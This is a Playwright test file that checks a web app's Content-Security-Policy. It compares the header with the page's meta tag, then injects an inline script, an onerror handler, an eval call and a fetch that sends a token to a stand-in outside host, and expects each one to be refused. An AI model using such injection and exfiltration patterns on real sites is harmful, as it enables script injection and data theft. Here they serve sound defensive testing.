/*
 * Checks the served policy in two ways: first its text, by comparing the page's meta tag with the
 * response header, then its effect, by running injections in the loaded page and waiting for the
 * browser to report them. The reports pass through an array on `window` that a listener fills and
 * the test polls. The listener must therefore be in place before the first injection, and a
 * navigation in between would lose both.
 */
import { expect, test } from './fixtures';

// The built app under its Content-Security-Policy: what a slip of the
// sanitiser could put into the page is refused by the browser.

test('the built page carries its policy, and the preview server sends the same one', async ({
  page,
  site,
}) => {
  const response = await page.goto(site.appUrl);
  const header = response!.headers()['content-security-policy'];
  const meta = await page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  expect(meta).toBe(header);
  const directives = Object.fromEntries(
    header.split(';').map((part) => {
      // "script-src 'self'" becomes the name script-src with the list ["'self'"]: the inner quotes
      // belong to the source, so the expectations below carry them too.
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
  expect(directives['script-src']).toEqual(["'self'"]);
  expect(directives['object-src']).toEqual(["'none'"]);
  expect(directives['connect-src']).not.toContain('https:');
});

type Watched = Window & { __ran?: boolean; __violations: string[] };

test('an injected inline script, handler, eval or outside connection is refused with a violation', async ({
  page,
  site,
  expectConsoleError,
}) => {
  expectConsoleError(/Content Security Policy/);
  await page.goto(site.appUrl);
  await expect(page.getByTestId('route-home')).toBeVisible({ timeout: 45_000 });
  await page.evaluate(() => {
    const w = window as unknown as Watched;
    w.__violations = [];
    // `effectiveDirective` names the finer directive the browser applied, such as script-src-elem
    // for an inline script, even where the policy only sets script-src.
    document.addEventListener('securitypolicyviolation', (event) =>
      w.__violations.push(event.effectiveDirective),
    );
  });

  const injections: Array<[string, () => void, string]> = [
    [
      'an inline script element',
      () => {
        const script = document.createElement('script');
        script.textContent = 'window.__ran = true';
        document.body.append(script);
      },
      'script-src-elem',
    ],
    [
      'an event handler in HTML',
      () => {
        const box = document.createElement('div');
        box.innerHTML = '<img src="data:," onerror="window.__ran = true">';
        document.body.append(box);
      },
      'script-src-attr',
    ],
    [
      'eval',
      // In a task of its own: the test's evaluation itself may compile code.
      () =>
        void setTimeout(() => {
          try {
            eval('window.__ran = true');
          } catch {
            // refused
          }
        }),
      'script-src',
    ],
    [
      'a connection to an outside origin',
      () => void fetch('https://collector.example/?token=1').catch(() => undefined),
      'connect-src',
    ],
  ];
  // The violations are not cleared between rounds, so this proves something only while each entry
  // expects a directive that no earlier entry reports.
  for (const [name, inject, directive] of injections) {
    await page.evaluate(inject);
    await expect
      .poll(() => page.evaluate(() => (window as unknown as Watched).__violations), {
        message: name,
      })
      .toContain(directive);
  }
  expect(await page.evaluate(() => (window as unknown as Watched).__ran)).toBeUndefined();
});
